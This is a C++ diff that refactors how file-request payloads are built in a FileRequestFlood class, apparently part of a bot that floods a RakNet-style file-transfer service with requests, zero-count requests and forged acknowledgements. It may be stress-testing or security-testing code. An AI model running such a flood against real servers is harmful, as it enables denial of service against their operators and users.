@@ -17,15 +17,6 @@ constexpr int kBatchMs = 5;
 // Forged acknowledgements go to this many of the latest sets each batch.
 constexpr uint16_t kForgedSets = 8;
 
-Bytes Request(uint8_t count, uint16_t setId, const Bytes& digest) {
-    Bytes payload = {count};
-    PutU16(&payload, setId);
-    if (count > 0) {
-        payload.insert(payload.end(), digest.begin(), digest.end());
-    }
-    return payload;
-}
-
 // What a receiver sends once a part of the set has arrived.
 Bytes PartAck(uint16_t setId) {
     Bytes payload;
@@ -45,6 +36,15 @@ Bytes StoreDigestOf(const std::string& content) {
     sha.Update(reinterpret_cast<const unsigned char*>(content.data()), content.size());
     sha.Final();
     return Bytes(sha.GetHash(), sha.GetHash() + RakNet::CSHA1::kDigestBytes);
+}
+
+Bytes FileRequestPayload(uint16_t setId, const std::vector<Bytes>& digests) {
+    Bytes payload = {static_cast<uint8_t>(digests.size())};
+    PutU16(&payload, setId);
+    for (const Bytes& digest : digests) {
+        payload.insert(payload.end(), digest.begin(), digest.end());
+    }
+    return payload;
 }
 
 FileRequestFlood::FileRequestFlood(Bot* bot)
@@ -68,10 +68,10 @@ FileFloodReport FileRequestFlood::Run(const FileFloodPlan& plan) {
         }
         for (; report.requests < DueBy(plan.requestsPerSecond, elapsed); report.requests++) {
             uint16_t setId = m_nNextSetId++;
-            m_pBot->Send(kFileRequest, Request(1, setId, plan.digest));
+            m_pBot->Send(kFileRequest, FileRequestPayload(setId, {plan.digest}));
         }
         for (; report.countZero < DueBy(plan.countZeroPerSecond, elapsed); report.countZero++) {
-            m_pBot->Send(kFileRequest, Request(0, m_nNextSetId++, plan.digest));
+            m_pBot->Send(kFileRequest, FileRequestPayload(m_nNextSetId++, {}));
         }
         if (plan.forgeAcks) {
             for (uint16_t back = 1; back <= kForgedSets; back++) {
